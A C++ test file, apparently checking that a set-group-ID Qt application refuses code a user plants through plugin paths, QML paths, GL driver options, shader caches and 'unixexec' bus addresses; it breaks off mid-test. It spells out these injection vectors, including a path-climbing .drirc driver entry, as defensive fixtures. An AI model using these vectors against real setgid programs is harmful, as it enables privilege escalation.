// The application as built, started by the user nobody on an X server of the test's own,
// under what the session that starts it names: code a program of the user's left in the
// home (a plugin folder, a widget style, a platform theme, QML modules, a Quick Controls
// style, a GL driver; tests/support/session-code), and the styles a desktop names.
#include "EditedSettings.h"
#include "FixtureFiles.h"
#include "MarkedProcesses.h"
#include "OpenXServer.h"
#include "PrivateBus.h"
#include "UserPrograms.h"
#include "Waits.h"
#include "XInput.h"
#include "XWindows.h"
#include "session-code/SessionCode.h"

#include <QDBusConnection>
#include <QDBusConnectionInterface>
#include <QDateTime>
#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QSet>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>
#include <array>
#include <csignal>
#include <cstring>
#include <functional>
#include <ostream>
#include <string>
#include <tuple>

#include <sys/auxv.h>
#include <sys/fanotify.h>
#include <sys/stat.h>
#include <dirent.h>
#include <fcntl.h>
#include <unistd.h>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

const QString windowName = u"Brimvel"_s;

// What a session names: its variables ("NAME=value"; a NAME alone unsets it) and the options
// the application is started with. "@" stands for the folder of the code the program of the
// user's left (tests/support/session-code), "~" for the home.
struct SessionNames {
    const char* name;
    QStringList variables;
    QStringList arguments;
};

void PrintTo(const SessionNames& names, std::ostream* out)
{
    *out << names.name;
}

QString filledIn(QString text, const QString& home)
{
    return text.replace(u'@', QStringLiteral(BRIMVEL_SESSION_CODE)).replace(u'~', home);
}

// The application started as the user nobody with a home of its own, on the X server, with
// the session's variables and options over the test's environment; its own folders left
// out, and a session bus named that is not there (none of the machine's, and none started
// for it).
class StartedApplication {
public:
    StartedApplication(const QString& display, const QString& home,
                       const QString& program = QStringLiteral(BRIMVEL_APPLICATION))
        : m_display(display), m_windows(display), m_home(home), m_program(program)
    {
        m_process.setProcessChannelMode(QProcess::MergedChannels);
    }

    ~StartedApplication()
    {
        m_process.kill();
        m_process.waitForFinished(30'000);
    }

    // Starts it with the group `group` as its real one (setpriv --regid).
    bool start(const SessionNames& session, gid_t group)
    {
        return startThrough(session, QStandardPaths::findExecutable(u"setpriv"_s),
                            {u"--reuid=%1"_s.arg(UserPrograms::nobody), u"--regid=%1"_s.arg(group),
                             u"--clear-groups"_s, u"--"_s});
    }

    // The system calls that open, execute or map a file, and those that start a process.
    static QString openedAndStarted()
    {
        return u"open,openat,openat2,creat,execve,execveat,mmap,uselib,clone,clone3,fork,vfork"_s;
    }

    // Starts it as the user nobody (with that user's group as its real one) under strace,
    // which runs as the test's user and writes to `log` every file the application and
    // the processes it starts open, execute or map, and each process they fork, each line
    // with its process's id (or the system calls `calls` names); with `environments`, the
    // whole environment of each program a process of it starts too.
    bool startRecorded(const SessionNames& session, const QString& log,
                       const QString& calls = openedAndStarted(),
                       bool environments = false)
    {
        const QString strace = QStandardPaths::findExecutable(u"strace"_s);
        QStringList options = {u"-f"_s, u"-qq"_s, u"-y"_s, u"-e"_s, u"signal=none"_s, u"-e"_s, u"trace="_s + calls};
        if (environments)
            options.append({u"-v"_s, u"-s"_s, u"65536"_s});
        options.append({u"-o"_s, log, u"-u"_s, u"nobody"_s, u"--"_s});
        return !strace.isEmpty() && startThrough(session, strace, options);
    }

    // Starts it as startRecorded does, with the whole environment of each program it starts.
    bool startRecordedWithEnvironments(const SessionNames& session, const QString& log)
    {
        return startRecorded(session, log, openedAndStarted(), true);
    }

    // Ends it (and strace, which ends with it), and waits for that.
    void end()
    {
        m_process.kill();
        m_process.waitForFinished(30'000);
    }

    // Starts `launcher` with `arguments`, then the program and the session's options, in the
    // session's environment.
    bool startThrough(const SessionNames& session, const QString& launcher, QStringList arguments)
    {
        if (!m_windows.isOpen() || launcher.isEmpty())
            return false;
        QProcessEnvironment environment = UserPrograms::environment(m_home);
        for (const QString& variable : {u"XDG_CONFIG_HOME"_s, u"XDG_DATA_HOME"_s, u"XDG_CACHE_HOME"_s,
                                        u"XDG_STATE_HOME"_s, u"BRIMVEL_DEFAULTS_FILE"_s})
            environment.remove(variable);
        environment.insert(u"DBUS_SESSION_BUS_ADDRESS"_s, u"unix:path="_s + m_home + u"/no-bus"_s);
        environment.insert(u"DISPLAY"_s, m_display);
        environment.insert(u"QT_QPA_PLATFORM"_s, u"xcb"_s);
        for (const QString& variable : session.variables) {
            const qsizetype equals = variable.indexOf(u'=');
            if (equals < 0)
                environment.remove(variable);
            else
                environment.insert(variable.left(equals), filledIn(variable.mid(equals + 1), m_home));
        }
        arguments.append(m_program);
        for (const QString& argument : session.arguments)
            arguments.append(filledIn(argument, m_home));
        m_process.setProcessEnvironment(environment);
        // In the home, as a desktop and a terminal start it.
        m_process.setWorkingDirectory(m_home);
        m_process.start(launcher, arguments);
        return m_process.waitForStarted(30'000);
    }

    bool running() const { return m_process.state() == QProcess::Running; }
    // The environment it was started in, an entry ("NAME=value") each.
    QStringList environment() const { return m_process.processEnvironment().toStringList(); }
    // The process id of what was started: the application's own where setpriv starts it
    // (setpriv becomes the application), strace's where strace does.
    qint64 pid() const { return m_process.processId(); }
    bool showsItsWindow() const { return m_windows.shown().contains(windowName); }
    // The pieces of the session's code that ran, a line each ("style", "qml", …); empty when none did.
    std::string sessionCodeRan() const
    {
        QFile mark(m_home + u'/' + QLatin1String(SessionCode::markName));
        return mark.open(QIODevice::ReadOnly) ? mark.readAll().toStdString() : std::string();
    }

    // Waits, on a machine as busy as it may be, until its window shows or it ends.
    void waitForItsWindow()
    {
        QElapsedTimer waited;
        waited.start();
        while (running() && !showsItsWindow() && waited.elapsed() < 120'000)
            QTest::qWait(100);
    }

    std::string said() { return m_output.append(m_process.readAll()).toStdString(); }

private:
    QString m_display;
    XWindows m_windows;  // the test's own connection, open from before the application starts
    QString m_home;
    QString m_program;
    QProcess m_process;
    QByteArray m_output;
};

// A home for the user nobody, in the test's folder.
QString madeHome(const QTemporaryDir& dir)
{
    const QString home = dir.filePath(u"home"_s);
    return UserPrograms::makeHome(home) ? home : QString();
}

// The application as built, and an X server of the test's own to show it on. A test that
// starts it set-group-ID skips where this machine cannot (UserPrograms::whyNoSetIdStart); one
// that starts it as a copy without the bit, where the test cannot start it as a user.
template <typename Base>
class ApplicationOnItsScreen : public Base {
protected:
    // Whether the test starts it set-group-ID.
    virtual bool setId() const { return true; }

    void SetUp() override
    {
        if (setId()) {
            if (const QString why = UserPrograms::whyNoSetIdStart(application); !why.isEmpty())
                GTEST_SKIP() << why.toStdString();
        } else {
            if (::geteuid() != 0)
                GTEST_SKIP() << "the application runs as another user than the test";
            if (QStandardPaths::findExecutable(u"setpriv"_s).isEmpty())
                GTEST_SKIP() << "no setpriv to start the application as a user";
        }
        ASSERT_EQ(::stat(QFile::encodeName(application).constData(), &built), 0);
        if (setId()) {
            ASSERT_TRUE(built.st_mode & S_ISGID) << "the build gave the application no set-group-ID bit";
        }
        if (!screen.start())
            GTEST_SKIP() << "no Xvfb to start an X server";
    }

    // The real group of a copy started without the bit: where the build gave the program a
    // group, that group, so that the kernel starts it as it starts a copy without the bit.
    gid_t openGroup() const { return built.st_mode & S_ISGID ? built.st_gid : UserPrograms::nobody; }

    const QString application = QStringLiteral(BRIMVEL_APPLICATION);
    struct stat built {};
    OpenXServer screen;
};

// --- Code the session names, in the application started set-group-ID ----------------------

class SealedApplicationUnderTheSession : public ApplicationOnItsScreen<testing::TestWithParam<SessionNames>> {};

// A program of the user's names code it left in the home in the variables of the programs
// the desktop starts later, or starts the application itself with Qt's options naming it:
// the application, started set-group-ID as its user, loads none of it, and its window comes
// up all the same.
TEST_P(SealedApplicationUnderTheSession, LoadsNoneOfItsCodeAndShowsItsWindow)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());

    StartedApplication started(screen.display, home);
    ASSERT_TRUE(started.start(GetParam(), UserPrograms::nobody));
    started.waitForItsWindow();
    EXPECT_EQ(started.sessionCodeRan(), "") << "the session's code ran in the application";
    EXPECT_TRUE(started.showsItsWindow()) << "its window did not come up; the application said:\n" << started.said();
    EXPECT_TRUE(started.running()) << started.said();
}

// The code the session names, each piece with the name of the mark it leaves.
const SessionNames widgetStyle{"WidgetStyleInAPluginFolder",
                               {u"QT_PLUGIN_PATH=@/plugins"_s, u"QT_STYLE_OVERRIDE=brimvelsession"_s}, {}};
const SessionNames platformTheme{"PlatformThemeInAPluginFolder",
                                 {u"QT_PLUGIN_PATH=@/plugins"_s, u"QT_QPA_PLATFORMTHEME=brimvelsession"_s}, {}};
const SessionNames qmlModule{"QmlModuleInQml2ImportPath", {u"QML2_IMPORT_PATH=@/layouts"_s}, {}};
const SessionNames glDriver{"GlDriver", {u"LIBGL_DRIVERS_PATH=@/dri"_s}, {}};

INSTANTIATE_TEST_SUITE_P(
    Table, SealedApplicationUnderTheSession,
    testing::Values(
        widgetStyle,
        platformTheme,
        SessionNames{"PlatformThemeInThePlatformPluginFolder",
                     {u"QT_QPA_PLATFORM_PLUGIN_PATH=@/plugins/platformthemes"_s,
                      u"QT_QPA_PLATFORMTHEME=brimvelsession"_s},
                     {}},
        SessionNames{"PlatformThemeOnTheCommandLine",
                     {},
                     {u"-platformpluginpath"_s, u"@/plugins/platformthemes"_s, u"-platformtheme"_s,
                      u"brimvelsession"_s}},
        qmlModule,
        SessionNames{"QmlModuleInQmlImportPath", {u"QML_IMPORT_PATH=@/layouts"_s}, {}},
        SessionNames{"QuickControlsStyle", {u"QML2_IMPORT_PATH=@/style"_s, u"QT_QUICK_CONTROLS_STYLE=BrimvelSession"_s}, {}},
        glDriver),
    [](const testing::TestParamInfo<SessionNames>& testCase) { return std::string(testCase.param.name); });

// What shows that the rows above can see the session's code run: a copy started without the
// bit under the same session loads each piece, and leaves its mark.
struct ExpectedMark {
    SessionNames session;
    const char* mark;
};

void PrintTo(const ExpectedMark& value, std::ostream* out)
{
    *out << value.session.name;
}

class OpenApplicationUnderTheSession : public ApplicationOnItsScreen<testing::TestWithParam<ExpectedMark>> {
protected:
    bool setId() const override { return false; }
};

TEST_P(OpenApplicationUnderTheSession, LoadsItsCode)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());

    // Its real group the program's own: the kernel starts it as it starts a copy without the bit.
    StartedApplication started(screen.display, home);
    ASSERT_TRUE(started.start(GetParam().session, openGroup()));
    const std::string expected = std::string(GetParam().mark) + '\n';
    QElapsedTimer waited;
    waited.start();
    while (started.running() && started.sessionCodeRan().find(expected) == std::string::npos
           && waited.elapsed() < 120'000)
        QTest::qWait(100);
    EXPECT_NE(started.sessionCodeRan().find(expected), std::string::npos)
        << "marks: \"" << started.sessionCodeRan() << "\"; the application said:\n" << started.said();
}

// The Quick Controls style a session names is left out: the application chooses its own at
// every start.
INSTANTIATE_TEST_SUITE_P(Table, OpenApplicationUnderTheSession,
                         testing::Values(ExpectedMark{widgetStyle, "style"}, ExpectedMark{platformTheme, "theme"},
                                         ExpectedMark{qmlModule, "qml"}, ExpectedMark{glDriver, "gl"}),
                         [](const testing::TestParamInfo<ExpectedMark>& testCase) {
                             return std::string(testCase.param.session.name);
                         });

// Qt keeps the compiled programs of its shaders in the home's cache folder, and hands what it
// finds there to the GL driver as it is: a program of the user's could leave its own there.
// The application started set-group-ID keeps no such cache, so it reads none. A copy started
// without the bit beside it, drawing the same window, keeps one: once it has, the sealed
// application, started before it, has drawn its window too.
using SealedApplication = ApplicationOnItsScreen<testing::Test>;

TEST_F(SealedApplication, KeepsNoShaderCacheInTheHome)
{
    const MarkedProcesses marked;
    QTemporaryDir sealedDir;
    QTemporaryDir openDir;
    const QString sealedHome = madeHome(sealedDir);
    const QString openHome = madeHome(openDir);
    ASSERT_FALSE(sealedHome.isEmpty() || openHome.isEmpty());
    const SessionNames nothingNamed{"NothingNamed", {}, {}};
    const auto shaderCaches = [](const QString& home) {
        return QDir(home + u"/.cache"_s)
            .entryList({u"qtshadercache*"_s}, QDir::AllEntries | QDir::Hidden | QDir::System)
            .join(u' ')
            .toStdString();
    };

    StartedApplication sealed(screen.display, sealedHome);
    ASSERT_TRUE(sealed.start(nothingNamed, UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    // Its real group the program's own: the kernel starts it as it starts a copy without the bit.
    StartedApplication open(screen.display, openHome);
    ASSERT_TRUE(open.start(nothingNamed, openGroup()));
    QElapsedTimer waited;
    waited.start();
    while (open.running() && shaderCaches(openHome).empty() && waited.elapsed() < 120'000)
        QTest::qWait(100);
    ASSERT_NE(shaderCaches(openHome), "") << "a copy without the bit kept no shader cache; it said:\n" << open.said();

    EXPECT_EQ(shaderCaches(sealedHome), "") << "the sealed application keeps its shaders in the home";
    EXPECT_TRUE(sealed.running()) << sealed.said();
}

// --- The graphics driver's own cache in the home ------------------------------------------

// The files under `folder`, with their sizes and times of change, a line each; empty when
// there are none.
std::string filesUnder(const QString& folder)
{
    std::string listed;
    QDirIterator files(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    QStringList lines;
    while (files.hasNext()) {
        const QFileInfo file(files.next());
        lines.append(u"%1 %2 %3"_s.arg(file.filePath().mid(folder.size() + 1))
                         .arg(file.size())
                         .arg(file.lastModified().toMSecsSinceEpoch()));
    }
    lines.sort();
    return lines.join(u'\n').toStdString();
}

// What processes do with the files of a folder and of the folders in it, as fanotify tells
// it with the process that did it: each open, read and change of a file from the watch's
// start, a line each ("open 3f/0a91…"), for one process (the threads of a process are one);
// a folder listed is left out.
class FolderUse {
public:
    explicit FolderUse(const QString& folder)
        : m_folder(folder), m_watch(::fanotify_init(FAN_CLASS_NOTIF | FAN_CLOEXEC | FAN_NONBLOCK, O_RDONLY | O_LARGEFILE))
    {
        m_watching = m_watch >= 0 && add(folder);
        QDirIterator folders(folder, QDir::Dirs | QDir::NoDotAndDotDot | QDir::Hidden, QDirIterator::Subdirectories);
        while (m_watching && folders.hasNext())
            m_watching = add(folders.next());
    }
    ~FolderUse()
    {
        if (m_watch >= 0)
            ::close(m_watch);
    }
    FolderUse(const FolderUse&) = delete;
    FolderUse& operator=(const FolderUse&) = delete;

    bool watching() const { return m_watching; }

    // What the process `pid` did since the watch began.
    std::string seenBy(qint64 pid)
    {
        alignas(fanotify_event_metadata) char buffer[64 * 1024];
        for (ssize_t read; (read = ::read(m_watch, buffer, sizeof buffer)) > 0;) {
            const auto* event = reinterpret_cast<const fanotify_event_metadata*>(buffer);
            for (; FAN_EVENT_OK(event, read); event = FAN_EVENT_NEXT(event, read)) {
                if (event->fd < 0)
                    continue;
                const QString path = QFileInfo(u"/proc/self/fd/%1"_s.arg(event->fd)).symLinkTarget();
                ::close(event->fd);
                const char* what = event->mask & FAN_OPEN     ? "open"
                                   : event->mask & FAN_ACCESS ? "read"
                                                              : "change";
                m_seen[event->pid] += std::string(what) + ' ' + path.mid(m_folder.size() + 1).toStdString() + '\n';
            }
        }
        return m_seen.value(pid);
    }

private:
    bool add(const QString& folder)
    {
        return ::fanotify_mark(m_watch, FAN_MARK_ADD, FAN_OPEN | FAN_ACCESS | FAN_MODIFY | FAN_EVENT_ON_CHILD,
                               AT_FDCWD, QFile::encodeName(folder).constData())
               == 0;
    }

    QString m_folder;
    int m_watch;
    bool m_watching = false;
    QHash<qint64, std::string> m_seen;
};

// Mesa's software renderer, llvmpipe (what draws on this X server, as wherever there is no
// graphics card), keeps the machine code it compiled for each shader in the user's cache
// folder and, at a later start, runs what it finds there; an entry carries only a checksum
// anyone can compute. A program of the user's runs its own copy of the application once,
// which fills that cache with the entries the installed program would look up: the
// application started set-group-ID later neither opens nor adds to it, whatever it holds,
// and draws its window all the same. Only what the sealed application's own process does
// counts, from when the user's copy and all its threads are gone: another program may read
// the folder meanwhile (a Brimvel run as root, whose watch reads the temporary folder).
TEST_F(SealedApplication, UsesNoneOfTheDriversCacheAUsersCopyFilled)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    // The session names the user's cache folder, as a desktop session does (the driver finds
    // its cache there, or else in the home the user database names, which the user nobody
    // lacks). It lies where the rooms' scans, which read the home and the temporary folder
    // as data, cannot list it: a folder of the test's that every user may pass but not read.
    // What the application's process opens of the driver's cache there is the driver's.
    const QString unlisted = dir.filePath(u"unlisted"_s);
    const QString cacheHome = unlisted + u"/cache"_s;
    ASSERT_TRUE(QDir().mkpath(cacheHome));
    ASSERT_TRUE(FixtureFiles::setMode(unlisted, 0711));
    ASSERT_EQ(::chown(QFile::encodeName(cacheHome).constData(), UserPrograms::nobody, UserPrograms::nobody), 0);
    const QString cache = cacheHome + u"/mesa_shader_cache"_s;
    const SessionNames cacheNamed{"CacheNamed", {u"XDG_CACHE_HOME="_s + cacheHome}, {}};
    // A connection of the test's own keeps the X server from resetting between the two.
    const XWindows server(screen.display);
    // An entry lies in a folder of the cache's, named by the first two digits of its key.
    const auto holdsAnEntry = [&cache] { return filesUnder(cache).find('/') != std::string::npos; };
    qint64 filling = 0;  // how long the user's copy took to show its window and fill the cache
    qint64 usersCopyPid = 0;
    {
        // Its real group the program's own: the kernel starts it as it starts a copy without the bit.
        StartedApplication usersCopy(screen.display, home);
        ASSERT_TRUE(usersCopy.start(cacheNamed, openGroup()));
        usersCopyPid = usersCopy.pid();
        QElapsedTimer waited;
        waited.start();
        while (usersCopy.running() && !(holdsAnEntry() && usersCopy.showsItsWindow()) && waited.elapsed() < 120'000)
            QTest::qWait(100);
        ASSERT_TRUE(holdsAnEntry())
            << "the user's copy kept no shader in the driver's cache:\n" << filesUnder(cache) << "\nit said:\n" << usersCopy.said();
        filling = waited.elapsed();
    }
    // Ended and reaped, with every thread of it (its cache's writer among them).
    QElapsedTimer ending;
    ending.start();
    while (QFileInfo::exists(u"/proc/%1"_s.arg(usersCopyPid)) && ending.elapsed() < Waits::patient)
        QTest::qWait(100);
    ASSERT_FALSE(QFileInfo::exists(u"/proc/%1"_s.arg(usersCopyPid))) << "the user's copy did not end";
    const std::string filled = filesUnder(cache);

    FolderUse use(cache);
    ASSERT_TRUE(use.watching()) << "fanotify cannot watch " << cache.toStdString();
    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.start(cacheNamed, UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    // The driver opens its cache as it makes its first screen, and looks each shader up as
    // it compiles the first frame's: past the window's showing, for three times as long as
    // the user's copy took to fill the cache on this machine as busy as it is now (ten
    // seconds at the least), or until it has opened an entry.
    const qint64 watch = std::max<qint64>(10'000, 3 * filling);
    QElapsedTimer drawn;
    drawn.start();
    while (use.seenBy(sealed.pid()).find('/') == std::string::npos && drawn.elapsed() < watch)
        QTest::qWait(100);
    EXPECT_EQ(use.seenBy(sealed.pid()), "") << "the sealed application used the driver's cache";
    EXPECT_EQ(filesUnder(cache), filled);
    EXPECT_TRUE(sealed.running()) << sealed.said();
}

// --- What a program of the user's names on its display and its buses ---------------------

// A program of the user's (brimvel-users-session), run as the user nobody; ended at the end.
class UsersProgram {
public:
    UsersProgram() { m_process.setProcessChannelMode(QProcess::ForwardedErrorChannel); }
    ~UsersProgram()
    {
        m_process.kill();  // the program this test started
        m_process.waitForFinished(30'000);
    }

    // Starts it with `arguments`, with the session bus at `bus` (none when empty), and
    // returns the first line it says (what it serves: ":N", "ready <pid>"); empty when it
    // said none.
    QString start(const QStringList& arguments, const QString& bus = QString())
    {
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(u"DBUS_SESSION_BUS_ADDRESS"_s, bus.isEmpty() ? u"unix:path=/nonexistent"_s : bus);
        m_process.setProcessEnvironment(environment);
        m_process.start(QStandardPaths::findExecutable(u"setpriv"_s),
                        QStringList{u"--reuid=%1"_s.arg(UserPrograms::nobody), u"--regid=%1"_s.arg(UserPrograms::nobody),
                                    u"--clear-groups"_s, u"--"_s, QStringLiteral(BRIMVEL_USERS_SESSION)}
                            + arguments);
        QByteArray said;
        if (!m_process.waitForStarted(30'000) || !UserPrograms::waitForLine(m_process, said, QByteArray()))
            return {};
        return QString::fromLocal8Bit(said.left(said.indexOf('\n'))).trimmed();
    }

private:
    QProcess m_process;
};

// What the programs that mark their runs in `file` marked: a line each; empty when none ran.
std::string programsThatRan(const QString& file)
{
    return QFileInfo::exists(file) ? FixtureFiles::read(file).toStdString() : std::string();
}

// Sets the owner of everything in the home to the user nobody, whose home it is.
bool givenToTheUser(const QString& home)
{
    QProcess owner;
    owner.start(u"chown"_s, {u"-R"_s, u"65534:65534"_s, home});
    return owner.waitForFinished(30'000) && owner.exitStatus() == QProcess::NormalExit && owner.exitCode() == 0;
}

// The folder where Mesa's loader looks for its drivers, as deep as its software driver lies.
QString systemDriverFolder()
{
    for (const char* folder : {"/usr/lib/x86_64-linux-gnu/dri", "/usr/lib/aarch64-linux-gnu/dri", "/usr/lib64/dri",
                               "/usr/lib/dri"}) {
        if (QFileInfo::exists(QString::fromLatin1(folder) + u"/swrast_dri.so"_s))
            return QString::fromLatin1(folder);
    }
    return {};
}

// The GL driver's options as a program of the user's writes them to have its own driver
// loaded: the driver (the session code's, which marks "gl" as it is loaded) as "~/x_dri.so",
// named by a path that climbs from the system's driver folder to the home, which the loader
// joins to that folder as it is written. Empty when there is no system driver folder.
QByteArray driverOptionsNamingTheHome(const QString& home)
{
    const QString folder = systemDriverFolder();
    if (folder.isEmpty())
        return {};
    const QString climb = QStringList(folder.count(u'/'), u".."_s).join(u'/');
    return "<driconf>\n  <device>\n    <application name=\"all\">\n"
           "      <option name=\"dri_driver\" value=\""
           + QFile::encodeName(climb + home) + "/x\" />\n    </application>\n  </device>\n</driconf>\n";
}

bool plantUsersDriver(const QString& home)
{
    const QByteArray options = driverOptionsNamingTheHome(home);
    return !options.isEmpty() && FixtureFiles::write(home + u"/.drirc"_s, options)
           && QFile::copy(QStringLiteral(BRIMVEL_SESSION_CODE "/dri/swrast_dri.so"), home + u"/x_dri.so"_s);
}

const SessionNames plainSession{"Plain", {}, {}};

// The session's variables that have Qt take ibus as its input method, which it does only
// where an "ibus-daemon" is on the search path: a program of the user's puts one in a folder
// of its own (~/bin, made here), first on the search path the session names.
QStringList usersInputMethod(const QString& home)
{
    const QString daemon = home + u"/bin/ibus-daemon"_s;
    if (!QDir().mkpath(home + u"/bin"_s) || !FixtureFiles::write(daemon, "#!/bin/sh\nexit 0\n")
        || !FixtureFiles::setMode(daemon, 0755))
        return {};
    return {u"QT_IM_MODULE=ibus"_s, u"PATH=~/bin:"_s + qEnvironmentVariable("PATH")};
}

// The home given to the user with the driver's options naming the user's driver, and a
// display of the user's in front of the X server `server` that offers DRI3 (`display` runs
// it): the display's name (":N"); else what went wrong.
QString usersDisplayUnderDriverOptions(UsersProgram& display, const QString& server, const QString& home)
{
    if (!plantUsersDriver(home) || !givenToTheUser(home))
        return u"the home could not be filled"_s;
    return display.start({u"display"_s, server});
}

// The options of the GL driver in the home name a driver of the user's (~/.drirc's
// "dri_driver", which Mesa's loader joins to the system's driver folder as it is written),
// and the application is started on a display that offers DRI3, as every X server on a
// graphics card does, and as a display of the user's own in front of the test's X server
// does here: the application started set-group-ID reads none of the user's options and loads
// no such driver, and its window comes up.
TEST_F(SealedApplication, LoadsNoDriverTheUsersOptionsName)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    if (systemDriverFolder().isEmpty())
        GTEST_SKIP() << "no Mesa drivers on this machine";
    const XWindows server(screen.display);
    UsersProgram display;
    const QString usersDisplay = usersDisplayUnderDriverOptions(display, screen.display, home);
    ASSERT_TRUE(usersDisplay.startsWith(u':')) << "the user's display did not start: " << usersDisplay.toStdString();

    StartedApplication sealed(usersDisplay, home);
    ASSERT_TRUE(sealed.start(plainSession, UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    // The loader loads the driver as the first screen is made, before the window shows.
    EXPECT_EQ(sealed.sessionCodeRan(), "") << "the driver the user's options name ran in the sealed application";
    EXPECT_TRUE(sealed.running()) << sealed.said();
}

using OpenApplication = ApplicationOnItsScreen<testing::Test>;

// What shows that the test above can see the driver run: a copy started without the bit on
// the same display, with the same home, loads it.
class OpenApplicationOnAUsersDisplay : public OpenApplication {
protected:
    bool setId() const override { return false; }
};

TEST_F(OpenApplicationOnAUsersDisplay, LoadsTheDriverTheUsersOptionsName)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    if (systemDriverFolder().isEmpty())
        GTEST_SKIP() << "no Mesa drivers on this machine";
    const XWindows server(screen.display);
    UsersProgram display;
    const QString usersDisplay = usersDisplayUnderDriverOptions(display, screen.display, home);
    ASSERT_TRUE(usersDisplay.startsWith(u':')) << "the user's display did not start: " << usersDisplay.toStdString();

    StartedApplication open(usersDisplay, home);
    ASSERT_TRUE(open.start(plainSession, openGroup()));
    QElapsedTimer waited;
    waited.start();
    while (open.running() && open.sessionCodeRan().empty() && waited.elapsed() < 120'000)
        QTest::qWait(100);
    EXPECT_EQ(open.sessionCodeRan(), "gl\n") << "the application said:\n" << open.said();
}

// Where a program of the user's names the address of a bus, which libdbus would reach by
// running the program it names ("unixexec:path=…").
enum class AddressPlace {
    rootWindow,         // the root window's AT_SPI_BUS, where Qt's bridge looks for the accessibility bus
    accessibilityBus,   // org.a11y.Bus on the session bus, whose GetAddress answers it
    inputMethodFile,    // ibus's address file in the home's configuration folder, with QT_IM_MODULE=ibus
    sessionBusVariable, // DBUS_SESSION_BUS_ADDRESS
};

struct NamedProgram {
    const char* name;
    AddressPlace place;
};

void PrintTo(const NamedProgram& named, std::ostream* out)
{
    *out << named.name;
}

class SealedApplicationUnderABusAddress : public ApplicationOnItsScreen<testing::TestWithParam<NamedProgram>> {};

// A program of the user's names, as the address of a bus the application connects to, a
// program of its own to run: the application started set-group-ID starts no such program
// (it connects to a bus only at a socket's address), and its window comes up.
TEST_P(SealedApplicationUnderABusAddress, StartsNoProgramItNames)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    // The program: the user's, in the home; it marks that it ran.
    const QString program = home + u"/bus-program"_s;
    const QString ran = home + u"/programs-ran"_s;
    ASSERT_TRUE(FixtureFiles::write(program, "#!/bin/sh\necho \"$1\" >> '" + QFile::encodeName(ran) + "'\n")
                && FixtureFiles::setMode(program, 0755));
    const QString address = u"unixexec:path=%1,argv1=%2"_s.arg(program, QLatin1String(GetParam().name));
    const XWindows server(screen.display);
    PrivateBus bus;
    ASSERT_TRUE(bus.start(true));
    SessionNames session{GetParam().name, {u"DBUS_SESSION_BUS_ADDRESS="_s + bus.address}, {}};
    UsersProgram users;
    switch (GetParam().place) {
    case AddressPlace::rootWindow:
        ASSERT_TRUE(users.start({u"root-window"_s, screen.display, address}).startsWith(u"ready"));
        break;
    case AddressPlace::accessibilityBus:
        ASSERT_TRUE(users.start({u"accessibility-bus"_s, address}, bus.address).startsWith(u"ready"));
        break;
    case AddressPlace::inputMethodFile: {
        // The file ibus writes for a display, naming its daemon, which must be there: a
        // process of the user's that waits.
        const QString ready = users.start({u"wait"_s});
        ASSERT_TRUE(ready.startsWith(u"ready ")) << ready.toStdString();
        const QString file = u"%1/.config/ibus/bus/%2-unix-%3"_s.arg(home, QString::fromLatin1(QDBusConnection::localMachineId()),
                                                                     screen.display.mid(1));
        ASSERT_TRUE(FixtureFiles::write(file, "IBUS_ADDRESS=" + address.toLocal8Bit() + "\nIBUS_DAEMON_PID="
                                                  + ready.mid(6).toLocal8Bit() + "\n"));
        const QStringList inputMethod = usersInputMethod(home);
        ASSERT_FALSE(inputMethod.isEmpty());
        session.variables.append(inputMethod);
        break;
    }
    case AddressPlace::sessionBusVariable:
        session.variables = {u"DBUS_SESSION_BUS_ADDRESS="_s + address};
        break;
    }
    ASSERT_TRUE(givenToTheUser(home));

    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.start(session, UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    // The bridge and the input method connect as the first window is made; a program started
    // so has run by now, or does within a while more (a wait that must not be met).
    QElapsedTimer waited;
    waited.start();
    while (!QFileInfo::exists(ran) && waited.elapsed() < 5'000)
        QTest::qWait(100);
    EXPECT_EQ(programsThatRan(ran), "") << "the sealed application started the program an address names";
    EXPECT_TRUE(sealed.running()) << sealed.said();
}

INSTANTIATE_TEST_SUITE_P(Table, SealedApplicationUnderABusAddress,
                         testing::Values(NamedProgram{"AccessibilityBusOnTheRootWindow", AddressPlace::rootWindow},
                                         NamedProgram{"AccessibilityBusOnTheSessionBus", AddressPlace::accessibilityBus},
                                         NamedProgram{"InputMethodBusInTheHome", AddressPlace::inputMethodFile},
                                         NamedProgram{"SessionBus", AddressPlace::sessionBusVariable}),
                         [](const testing::TestParamInfo<NamedProgram>& named) { return std::string(named.param.name); });

// A real accessibility bus keeps working: where org.a11y.Bus answers the address of a bus's
// socket, the application started set-group-ID connects to it.
TEST_F(SealedApplication, ConnectsToAnAccessibilityBusAtASocket)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
